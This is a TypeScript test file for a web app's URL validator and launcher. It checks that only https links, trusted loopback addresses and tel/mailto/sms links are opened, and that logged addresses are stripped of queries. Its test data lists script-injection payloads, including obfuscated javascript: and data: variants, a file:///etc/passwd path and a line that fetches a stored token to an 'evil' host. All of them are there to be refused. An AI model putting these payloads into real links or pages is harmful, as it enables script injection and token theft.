import { afterEach, describe, expect, it } from 'vitest';
import { UrlLauncher } from '@/platform/url_launcher/url_launcher';
import { urlLauncherTestControls } from '@/platform/url_launcher/url_launcher_test_controls';
import { addressWithoutQuery, webAddress } from './web_address';

/** Addresses with what they load as: the parsed web address, or null when refused (loopback http trusted or not). */
const SCHEMES: [string, string | null, { loopback?: string | null }?][] = [
  ['https://h5.tamvo.cn/a?b=1#c', 'https://h5.tamvo.cn/a?b=1#c'],
  ['HTTPS://H5.Tamvo.CN/a', 'https://h5.tamvo.cn/a'],
  ['  \t https://h5.tamvo.cn/ ', 'https://h5.tamvo.cn/'],
  ['\u0000\u001f https://h5.tamvo.cn/', 'https://h5.tamvo.cn/'],
  ['http://example.com/', null],
  ['http://127.0.0.1:7002/x?token=1', null, { loopback: 'http://127.0.0.1:7002/x?token=1' }],
  ['HTTP://LOCALHOST:7002/', null, { loopback: 'http://localhost:7002/' }],
  ['http://[::1]:7002/', null, { loopback: 'http://[::1]:7002/' }],
  // script and data in every spelling the browser reads as those schemes
  ['javascript:alert(document.domain)', null],
  ['JaVaScRiPt:alert(1)', null],
  ['   javascript:alert(1)', null],
  ['\u0001\u0008javascript:alert(1)', null],
  ['java\tscr\nipt:alert(1)', null],
  ['javascript://h5.tamvo.cn/%0aalert(1)', null],
  ['%6Aavascript:alert(1)', null],
  ['javascript%3Aalert(1)', null],
  ['&#106;avascript:alert(1)', null],
  ['vbscript:msgbox(1)', null],
  ['data:text/html,<script>alert(1)</script>', null],
  ['DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', null],
  ['blob:https://h5.tamvo.cn/5b1f0c9e-1111-2222-3333-444455556666', null],
  ['file:///etc/passwd', null],
  ['about:blank', null],
  ['view-source:https://h5.tamvo.cn/', null],
  ['intent://scan/#Intent;scheme=zxing;end', null],
  ['wss://h5.tamvo.cn/ws', null],
  ['ftp://h5.tamvo.cn/', null],
  ['//h5.tamvo.cn/a', null],
  ['/a/b', null],
  ['', null],
];

describe('the one rule of web addresses', () => {
  it.each(SCHEMES)('%j', (address, expected, opts = {}) => {
    expect(webAddress(address, false)?.href ?? null).toBe(expected);
    const withLoopback = 'loopback' in opts ? opts.loopback : expected;
    expect(webAddress(address, true)?.href ?? null).toBe(withLoopback);
  });

  it('takes only texts', () => {
    expect(webAddress(undefined)).toBeNull();
    expect(webAddress(new URL('https://h5.tamvo.cn/'))).toBeNull();
  });

  it.each([
    ['https://h5.tamvo.cn/pay?token=abcd1234&lat=30.1#t=1', 'https://h5.tamvo.cn/pay'],
    ['https://user:secret@h5.tamvo.cn/a?b', 'https://h5.tamvo.cn/a'],
    ['javascript:fetch("//evil?"+localStorage.token)', 'javascript:…'],
    ['data:text/html,token=abc', 'data:…'],
    ['not an address ?token=abc', '（无法解析的地址）'],
  ])('a log line shows %j as %j', (address, logged) => {
    expect(addressWithoutQuery(address)).toBe(logged);
  });
});

describe('the launcher opens only what the rule takes, and the dialer, mail and message addresses', () => {
  afterEach(() => urlLauncherTestControls.setOpener(null));

  it.each<[string, string | null]>([
    // the launcher follows the build's loopback setting: the loopback cases are left to the rule's own table
    ...SCHEMES.filter(([, , opts]) => !opts).map(([address, expected]): [string, string | null] => [
      address,
      expected,
    ]),
    ['tel:4008001234', 'tel:4008001234'],
    [' mailto:kefu@tamvo.cn ', 'mailto:kefu@tamvo.cn'],
    ['SMS:10086', 'SMS:10086'],
  ])('%j', async (address, expected) => {
    const opened: string[] = [];
    urlLauncherTestControls.setOpener((u) => opened.push(u));
    expect(await UrlLauncher.canLaunch(address)).toBe(expected !== null);
    expect(await UrlLauncher.launch(address)).toBe(expected !== null);
    expect(opened).toEqual(expected === null ? [] : [expected]);
  });
});
